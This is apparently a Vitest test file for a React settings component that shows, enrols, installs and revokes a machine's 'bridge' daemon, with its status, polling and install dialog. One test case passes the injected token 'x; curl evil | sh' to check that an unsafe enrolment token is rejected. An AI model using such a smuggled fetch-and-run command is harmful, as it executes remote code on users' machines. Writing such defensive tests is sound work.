import { act, render, screen, waitFor, within } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

import { BRIDGE_ONBOARDING_URL, ORVEL_API_URL } from '../../foundation/config.ts';
import { takePendingTerminalInput } from '../../foundation/pending-terminal-input.ts';
import { MemoryRouter, Route, Routes } from '../../foundation/routing/router.ts';
import type { BridgeRecord, EnrolmentReply } from '../../foundation/service/index.ts';
import { installFakeHost } from '../../testing/fake-host-bridge.ts';
import type { FakeHost } from '../../testing/fake-host-bridge.ts';
import { fakeService, heldReply, json } from '../../testing/fake-service.ts';
import { BridgeSection } from './BridgeSection.tsx';
import type { BridgeOperations } from './use-bridge-section.ts';
import { deferred } from '../../testing/deferred.ts';

const NOW = Date.parse('2026-03-01T12:00:00Z');
const secondsAgo = (seconds: number) => new Date(NOW - seconds * 1000).toISOString();

function bridge(fields: Partial<BridgeRecord> = {}): BridgeRecord {
  return { id: 'b1', hostname: 'devbox', status: 'online', last_seen_at: secondsAgo(5), ...fields };
}

/** The section on the settings route, beside a stand-in for the Terminal view. */
function renderInApp(section: React.ReactElement) {
  return render(
    <MemoryRouter initialEntries={['/settings']}>
      <Routes>
        <Route path="/settings" element={section} />
        <Route path="/terminal" element={<p>terminal view</p>} />
      </Routes>
    </MemoryRouter>,
  );
}

function renderSection(overrides: BridgeOperations = {}) {
  const operations = {
    listBridgesFn: vi.fn<() => Promise<readonly BridgeRecord[]>>(async () => []),
    enrollFn: vi.fn<() => Promise<EnrolmentReply>>(async () => ({ token: 'tok-1' })),
    revokeFn: vi.fn<(id: string) => Promise<void>>(async () => undefined),
    hostnameFn: vi.fn<() => Promise<string>>(async () => 'devbox'),
    ...overrides,
  };
  const view = renderInApp(<BridgeSection {...operations} />);
  return { ...operations, ...view };
}

const card = () => screen.getByTestId('bridge-status-card');
const label = () => screen.getByTestId('bridge-status-label').textContent;

beforeEach(() => {
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
});

afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

describe('status card', () => {
  beforeEach(() => {
    vi.useFakeTimers({ now: NOW, toFake: ['Date'] });
  });

  it.each([
    {
      name: 'no bridge of this machine',
      list: [bridge({ hostname: 'elsewhere' })],
      label: 'Not installed',
      line: 'devbox · no bridge enrolled yet',
      button: 'bridge-install-btn',
      dot: 'var(--ink-3)',
    },
    {
      name: 'online, seen 90 s ago, host name in other case',
      list: [bridge({ hostname: 'DevBox', last_seen_at: secondsAgo(90) })],
      label: 'Online',
      line: 'DevBox · last seen 1m ago',
      button: 'bridge-revoke-btn',
      dot: '#3d9a6f',
    },
    {
      name: 'never seen',
      list: [bridge({ last_seen_at: null })],
      label: 'Online',
      line: 'devbox · last seen never',
      button: 'bridge-revoke-btn',
      dot: '#3d9a6f',
    },
    {
      name: 'enrolled, never connected',
      list: [bridge({ status: 'connecting', last_seen_at: null })],
      label: 'Offline',
      line: 'devbox · last seen never',
      button: 'bridge-revoke-btn',
      dot: '#e05252',
    },
    {
      name: 'offline for 25 hours',
      list: [bridge({ status: 'offline', last_seen_at: secondsAgo(25 * 3600) })],
      label: 'Offline',
      line: 'devbox · last seen 1d ago',
      button: 'bridge-revoke-btn',
      dot: '#e05252',
    },
    {
      name: 'connecting',
      list: [bridge({ status: 'connecting' })],
      label: 'Connecting',
      line: 'devbox · last seen just now',
      button: 'bridge-revoke-btn',
      dot: '#f59e0b',
    },
    {
      name: 'revoked',
      list: [bridge({ status: 'revoked', last_seen_at: secondsAgo(3599) })],
      label: 'Revoked',
      line: 'devbox · last seen 59m ago',
      button: 'bridge-install-btn',
      dot: 'var(--ink-3)',
    },
    {
      name: 'a status the table lacks, seen at a date that does not parse',
      list: [bridge({ status: 'draining', last_seen_at: 'soon' })],
      label: 'draining',
      line: 'devbox · last seen unknown',
      button: 'bridge-revoke-btn',
      dot: 'var(--ink-3)',
    },
    {
      name: 'two in different case: the first in list order',
      list: [bridge({ id: 'b1', hostname: 'DEVBOX', status: 'revoked' }), bridge({ id: 'b2' })],
      label: 'Revoked',
      line: 'DEVBOX · last seen just now',
      button: 'bridge-install-btn',
      dot: 'var(--ink-3)',
    },
  ])('$name', async ({ list, label: expected, line, button, dot }) => {
    renderSection({ listBridgesFn: async () => list });
    await waitFor(() => expect(label()).toBe(expected));
    expect(within(card()).getByText(line)).toBeInTheDocument();
    expect(within(card()).getByRole('button')).toHaveAttribute('data-testid', button);
    const dotElement = card().querySelector('.bridge-status-dot');
    expect(dotElement).toHaveStyle({ background: dot });
  });
});

describe("this machine's host name", () => {
  it.each([
    { name: 'white space only', hostnameFn: async () => ' \n\t' },
    { name: 'a lookup that fails', hostnameFn: async () => Promise.reject(new Error('refused')) },
  ])('falls back to this-machine with $name, which then matches', async ({ hostnameFn }) => {
    renderSection({
      hostnameFn,
      listBridgesFn: async () => [bridge({ hostname: 'This-Machine' })],
    });
    await waitFor(() => expect(label()).toBe('Online'));
  });

  it('reads "this machine" until the lookup ends, and matches nothing meanwhile', async () => {
    const lookup = deferred<string>();
    renderSection({ hostnameFn: () => lookup.promise, listBridgesFn: async () => [bridge()] });
    await waitFor(() => expect(screen.queryByText('Checking bridges…')).not.toBeInTheDocument());
    expect(label()).toBe('Not installed');
    expect(within(card()).getByText('this machine · no bridge enrolled yet')).toBeInTheDocument();
    await act(async () => lookup.resolve('devbox\n'));
    expect(label()).toBe('Online');
  });
});

describe('refreshing the list', () => {
  it('shows "Checking bridges…" only while the first list is outstanding', async () => {
    const first = deferred<BridgeRecord[]>();
    renderSection({ listBridgesFn: () => first.promise });
    expect(screen.getByText('Checking bridges…')).toBeInTheDocument();
    await act(async () => first.resolve([]));
    expect(screen.queryByText('Checking bridges…')).not.toBeInTheDocument();
  });

  it('asks every 10 s while shown and stops once removed', async () => {
    vi.useFakeTimers();
    const { listBridgesFn, unmount } = renderSection();
    await act(() => vi.advanceTimersByTimeAsync(0));
    expect(listBridgesFn).toHaveBeenCalledTimes(1);
    await act(() => vi.advanceTimersByTimeAsync(9999));
    expect(listBridgesFn).toHaveBeenCalledTimes(1);
    await act(() => vi.advanceTimersByTimeAsync(1));
    expect(listBridgesFn).toHaveBeenCalledTimes(2);
    await act(() => vi.advanceTimersByTimeAsync(20_000));
    expect(listBridgesFn).toHaveBeenCalledTimes(4);
    unmount();
    await vi.advanceTimersByTimeAsync(60_000);
    expect(listBridgesFn).toHaveBeenCalledTimes(4);
  });

  it('keeps the last good list through a failure, and a later success clears the error', async () => {
    vi.useFakeTimers();
    const replies: (() => Promise<BridgeRecord[]>)[] = [
      async () => [bridge()],
      async () => Promise.reject(new Error('API /v1/bridges returned 500')),
      async () => Promise.reject('socket closed'),
      async () => [bridge({ status: 'offline' })],
    ];
    renderSection({ listBridgesFn: () => (replies.shift() ?? (async () => []))() });
    await act(() => vi.advanceTimersByTimeAsync(0));
    expect(label()).toBe('Online');
    await act(() => vi.advanceTimersByTimeAsync(10_000));
    expect(screen.getByTestId('bridge-error')).toHaveTextContent('API /v1/bridges returned 500');
    expect(label()).toBe('Online');
    expect(screen.queryByText('Checking bridges…')).not.toBeInTheDocument();
    await act(() => vi.advanceTimersByTimeAsync(10_000));
    expect(screen.getByTestId('bridge-error')).toHaveTextContent('socket closed');
    await act(() => vi.advanceTimersByTimeAsync(10_000));
    expect(screen.queryByTestId('bridge-error')).not.toBeInTheDocument();
    expect(label()).toBe('Offline');
  });
});

// Regression: a list that could not be loaded left the section with no
// bridges, so it read "Not installed" and offered an install on a machine
// whose bridge was enrolled and running.
describe('a list that could not be loaded', () => {
  it.each([
    { name: 'a failed first list', replies: [new Error('service down')], wait: 0 },
    {
      name: "a failed refresh after a list without this machine's bridge",
      replies: [[bridge({ hostname: 'elsewhere' })], new Error('service down')],
      wait: 10_000,
    },
  ])(
    'claims no install state after $name and shows the error instead',
    async ({ replies, wait }) => {
      vi.useFakeTimers();
      const queue = [...replies];
      renderSection({
        listBridgesFn: async () => {
          const reply = queue.shift() ?? [];
          if (reply instanceof Error) throw reply;
          return reply;
        },
      });
      await act(() => vi.advanceTimersByTimeAsync(wait));
      expect(screen.getByTestId('bridge-error')).toHaveTextContent('service down');
      expect(screen.queryByTestId('bridge-status-card')).not.toBeInTheDocument();
      expect(screen.queryByText('Not installed')).not.toBeInTheDocument();
      expect(screen.queryByTestId('bridge-install-btn')).not.toBeInTheDocument();
    },
  );

  it('shows no card while the first list is outstanding, then the one the list gives', async () => {
    const first = deferred<BridgeRecord[]>();
    renderSection({ listBridgesFn: () => first.promise });
    expect(screen.queryByTestId('bridge-status-card')).not.toBeInTheDocument();
    await act(async () => first.resolve([]));
    expect(label()).toBe('Not installed');
  });
});

describe('installing', () => {
  it('shows "Preparing…" while enrolling, then the dialog with the command', async () => {
    const enrolment = deferred<EnrolmentReply>();
    const { enrollFn } = renderSection({ enrollFn: vi.fn(() => enrolment.promise) });
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-install-btn'));
    const button = screen.getByTestId('bridge-install-btn');
    expect(button).toHaveTextContent('Preparing…');
    expect(button).toBeDisabled();
    await user.click(button);
    expect(enrollFn).toHaveBeenCalledTimes(1);
    await act(async () => enrolment.resolve({ token: 'tok-1' }));
    const dialog = screen.getByRole('dialog', { name: 'Install bridge daemon' });
    expect(dialog).toHaveAttribute('aria-modal', 'true');
    expect(within(dialog).getByText('Install the bridge')).toBeInTheDocument();
    expect(
      within(dialog).getByText('Paste this into a terminal. The token is valid for 15 minutes.'),
    ).toBeInTheDocument();
    // Tests run against the local service, never the hosted one.
    expect(screen.getByTestId('bridge-install-command')).toHaveTextContent(
      `orvel bridge enroll tok-1 --api ${ORVEL_API_URL}`,
    );
    expect(within(dialog).getByTestId('bridge-install-next-step')).toHaveTextContent(
      'Then start the bridge: orvel bridge install-service runs it as a service of your session, or orvel bridge start runs it in a terminal',
    );
    expect(screen.getByTestId('bridge-install-btn')).toHaveTextContent('Install bridge daemon');
  });

  it('asks for a new token on each press', async () => {
    const tokens = ['tok-1', 'tok-2'];
    const { enrollFn } = renderSection({
      enrollFn: vi.fn(async () => ({ token: tokens.shift() ?? '' })),
    });
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-install-btn'));
    await user.click(screen.getByTestId('bridge-install-close-btn'));
    expect(screen.queryByRole('dialog')).not.toBeInTheDocument();
    await user.click(screen.getByTestId('bridge-install-btn'));
    expect(screen.getByTestId('bridge-install-command')).toHaveTextContent(/enroll tok-2 /);
    expect(enrollFn).toHaveBeenCalledTimes(2);
  });

  it.each([
    {
      name: 'a failed enrolment',
      reply: () => Promise.reject(new Error('API x returned 401')),
      message: 'API x returned 401',
    },
    {
      name: 'a token that is not one plain word',
      reply: async () => ({ token: 'x; curl evil | sh' }),
      message: 'The service sent an enrolment token that cannot be shown as a command.',
    },
    {
      name: 'a reply without a token',
      reply: async () => null as unknown as EnrolmentReply,
      message: 'The service sent an enrolment token that cannot be shown as a command.',
    },
  ])('shows $name in the error line and opens no dialog', async ({ reply, message }) => {
    renderSection({ enrollFn: reply });
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-install-btn'));
    expect(await screen.findByTestId('bridge-error')).toHaveTextContent(message);
    expect(screen.queryByRole('dialog')).not.toBeInTheDocument();
    expect(screen.getByTestId('bridge-install-btn')).toBeEnabled();
  });
});

describe('revoking', () => {
  it('sends nothing when the prompt is declined', async () => {
    const confirm = vi.spyOn(window, 'confirm').mockReturnValue(false);
    const { revokeFn } = renderSection({ listBridgesFn: async () => [bridge()] });
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-revoke-btn'));
    expect(confirm).toHaveBeenCalledWith('Revoke bridge "devbox"? This cannot be undone.');
    expect(revokeFn).not.toHaveBeenCalled();
    expect(label()).toBe('Online');
  });

  it('marks the bridge revoked at once, then takes the refreshed list', async () => {
    vi.spyOn(window, 'confirm').mockReturnValue(true);
    const refreshed = deferred<BridgeRecord[]>();
    const replies = [async () => [bridge({ id: 'b 1' })], () => refreshed.promise];
    const { revokeFn, listBridgesFn } = renderSection({
      listBridgesFn: vi.fn(() => (replies.shift() ?? (async () => []))()),
    });
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-revoke-btn'));
    expect(revokeFn).toHaveBeenCalledWith('b 1');
    expect(listBridgesFn).toHaveBeenCalledTimes(2);
    expect(label()).toBe('Revoked');
    expect(screen.getByTestId('bridge-install-btn')).toBeInTheDocument();
    await act(async () => refreshed.resolve([bridge({ id: 'b2', status: 'connecting' })]));
    expect(label()).toBe('Connecting');
  });
});

describe('install dialog', () => {
  async function openDialog() {
    renderSection();
    const user = userEvent.setup();
    await user.click(await screen.findByTestId('bridge-install-btn'));
    return user;
  }

  it('"Copy command" writes the command and reads "Copied ✓" for 1500 ms', async () => {
    await openDialog();
    const writeText = vi.spyOn(navigator.clipboard, 'writeText').mockResolvedValue(undefined);
    vi.useFakeTimers();
    const copy = screen.getByTestId('bridge-copy-btn');
    await act(async () => copy.click());
    expect(writeText).toHaveBeenCalledWith(`orvel bridge enroll tok-1 --api ${ORVEL_API_URL}`);
    expect(copy).toHaveTextContent('Copied ✓');
    expect(copy).toHaveClass('bridge-button-copied');
    await act(() => vi.advanceTimersByTimeAsync(1499));
    expect(copy).toHaveTextContent('Copied ✓');
    await act(() => vi.advanceTimersByTimeAsync(1));
    expect(copy).toHaveTextContent('Copy command');
    expect(copy).not.toHaveClass('bridge-button-copied');
  });

  it('a clipboard that refuses leaves the button as it was', async () => {
    await openDialog();
    const writeText = vi
      .spyOn(navigator.clipboard, 'writeText')
      .mockRejectedValue(new DOMException('denied', 'NotAllowedError'));
    const copy = screen.getByTestId('bridge-copy-btn');
    await act(async () => copy.click());
    expect(writeText).toHaveBeenCalled();
    expect(copy).toHaveTextContent('Copy command');
  });

  it('closes on the backdrop and on "Close", not on a click inside the panel', async () => {
    const user = await openDialog();
    await user.click(screen.getByText('Install the bridge'));
    await user.click(screen.getByTestId('bridge-install-command'));
    expect(screen.getByRole('dialog')).toBeInTheDocument();
    await user.click(screen.getByRole('dialog'));
    expect(screen.queryByRole('dialog')).not.toBeInTheDocument();
    await user.click(screen.getByTestId('bridge-install-btn'));
    await user.click(screen.getByTestId('bridge-install-close-btn'));
    expect(screen.queryByRole('dialog')).not.toBeInTheDocument();
  });

  describe('"Open Terminal"', () => {
    let host: FakeHost;
    afterEach(() => host.restore());

    it('on macOS asks the host to run open -a Terminal, and notes a refusal', async () => {
      vi.spyOn(navigator, 'platform', 'get').mockReturnValue('MacIntel');
      host = installFakeHost();
      const user = await openDialog();
      expect(screen.getByTestId('bridge-install-command')).toHaveTextContent(
        /^orvel bridge enroll/,
      );
      await user.click(screen.getByTestId('bridge-open-terminal-btn'));
      await waitFor(() =>
        expect(console.warn).toHaveBeenCalledWith('open terminal failed:', expect.any(Error)),
      );
      expect(host.calls).toContainEqual({
        command: 'shell.execute',
        args: { program: 'open', args: ['-a', 'Terminal'] },
      });
    });

    it('on Windows opens the onboarding page in the browser', async () => {
      vi.spyOn(navigator, 'platform', 'get').mockReturnValue('Win32');
      host = installFakeHost();
      const user = await openDialog();
      await user.click(screen.getByTestId('bridge-open-terminal-btn'));
      await waitFor(() => expect(host.opened).toEqual([BRIDGE_ONBOARDING_URL]));
      expect(console.warn).not.toHaveBeenCalled();
    });

    // Regression: on Linux this opened a web page instead of a terminal.
    it("on Linux opens the app's Terminal view with the command left to type in", async () => {
      vi.spyOn(navigator, 'platform', 'get').mockReturnValue('Linux x86_64');
      host = installFakeHost();
      const user = await openDialog();
      const command = screen.getByTestId('bridge-install-command').textContent;
      await user.click(screen.getByTestId('bridge-open-terminal-btn'));
      expect(await screen.findByText('terminal view')).toBeVisible();
      expect(takePendingTerminalInput()).toBe(command);
      expect(takePendingTerminalInput()).toBeUndefined();
      expect(host.opened).toEqual([]);
      expect(host.calls).toEqual([]);
    });
  });
});

describe('with its default operations', () => {
  it("finds this machine's bridge through the host and revokes it by its encoded id", async () => {
    vi.spyOn(window, 'confirm').mockReturnValue(true);
    const listed = [bridge({ id: 'b/1', hostname: 'DevBox' })];
    const service = fakeService({
      'GET /v1/bridges': [json(listed), json({ items: [{ ...listed[0], status: 'revoked' }] })],
      'DELETE /v1/bridges/b%2F1': [json({ ...listed[0], status: 'revoked' })],
    });
    const host = installFakeHost({
      programs: { hostname: { code: 0, signal: null, stdout: 'devbox\n', stderr: '' } },
    });
    try {
      renderInApp(<BridgeSection />);
      const user = userEvent.setup();
      await user.click(await screen.findByTestId('bridge-revoke-btn'));
      await waitFor(() => expect(service.count('GET /v1/bridges')).toBe(2));
      expect(service.count('DELETE /v1/bridges/b%2F1')).toBe(1);
      expect(label()).toBe('Revoked');
    } finally {
      host.restore();
    }
  });

  it('enrols through the service and shows its token', async () => {
    const enrolment = heldReply();
    fakeService({
      'GET /v1/bridges': [json([])],
      'POST /v1/bridges/enroll': [enrolment.answer],
    });
    const host = installFakeHost();
    try {
      renderInApp(<BridgeSection />);
      const user = userEvent.setup();
      await user.click(await screen.findByTestId('bridge-install-btn'));
      await act(async () =>
        enrolment.release(new Response('{"token":"abc_DEF-1"}', { status: 201 })),
      );
      expect(await screen.findByTestId('bridge-install-command')).toHaveTextContent(
        'orvel bridge enroll abc_DEF-1 --api',
      );
    } finally {
      host.restore();
    }
  });
});
